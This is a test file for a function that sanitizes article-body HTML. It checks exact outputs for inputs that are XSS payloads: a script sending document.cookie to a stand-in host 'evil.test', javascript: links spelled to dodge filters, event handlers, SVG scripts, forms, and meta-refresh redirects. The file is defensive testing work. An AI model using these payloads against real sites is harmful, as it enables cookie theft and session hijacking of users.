/*
 * Pins down what cleanArticleBody lets through by comparing its output with an exact string. The
 * function is called directly, with no server or database. Because whole strings are compared, a
 * change in attribute order, entity spelling or closing tags fails a case just as a leaked script
 * does.
 */
import { describe, expect, it } from 'vitest';
import { cleanArticleBody } from './articleBody';

describe('an article body as served', () => {
  // Each row holds a name, the body put in and the exact text served. Scripts, frames and forms
  // vanish with their content, while an unknown element loses only its tags. A refused address
  // drops the attribute but keeps the element: a javascript: link becomes a bare <a>.
  it.each([
    ['plain paragraphs and entities', '<p>金价&nbsp;<b>走高</b> &amp; 成交放大</p>', '<p>金价&nbsp;<b>走高</b> &amp; 成交放大</p>'],
    ['a script', '<p>a</p><script>fetch("//evil.test/?c="+document.cookie)</script><p>b</p>', '<p>a</p><p>b</p>'],
    ['a script in odd case, unclosed', '<p>a<SCRIPT src=//evil.test/x.js>', '<p>a</p>'],
    ['event handlers', '<p onclick="steal()">a<img src="/pic/n/1" onerror="steal()" alt="图"></p>', '<p>a<img src="/pic/n/1" alt="图"></p>'],
    ['script addresses, spelt to slip past a filter', '<a href="javascript:steal()">1</a><a href="JaVa&#x09;Script:steal()">2</a><a href=" javascript:x">3</a>', '<a>1</a><a>2</a><a>3</a>'],
    ['data and other schemes', '<a href="data:text/html,<script>x</script>">1</a><img src="vbscript:x">', '<a>1</a><img>'],
    ['web addresses, absolute and relative', '<a href="https://news.example/a?b=1&amp;c=2" title="t">1</a><a href="/article/page/2">2</a>', '<a href="https://news.example/a?b=1&amp;c=2" title="t">1</a><a href="/article/page/2">2</a>'],
    ['embedded documents and forms', '<iframe src="/"></iframe><object data="x"></object><form action="//evil.test"><input name="c"></form><p>ok</p>', '<p>ok</p>'],
    ['styles, bases and refreshes', '<style>p{}</style><base href="//evil.test/"><meta http-equiv="refresh" content="0;url=//evil.test"><p style="x">a</p>', '<p>a</p>'],
    ['svg with a script inside', '<svg><script>steal()</script><a xlink:href="javascript:x">a</a></svg><p>b</p>', '<p>b</p>'],
    ['an unknown element: its text stays', '<marquee onstart="x">滚动</marquee>', '滚动'],
    ['a comment that closes early', '<!--><script>x</script>--><p>a</p>', '--&gt;<p>a</p>'],
    ['text that looks like markup', '<p>1 &lt;script&gt; 2</p>', '<p>1 &lt;script&gt; 2</p>'],
  ])('keeps reading text of %s', (_name, body, served) => {
    expect(cleanArticleBody(body)).toBe(served);
  });
});
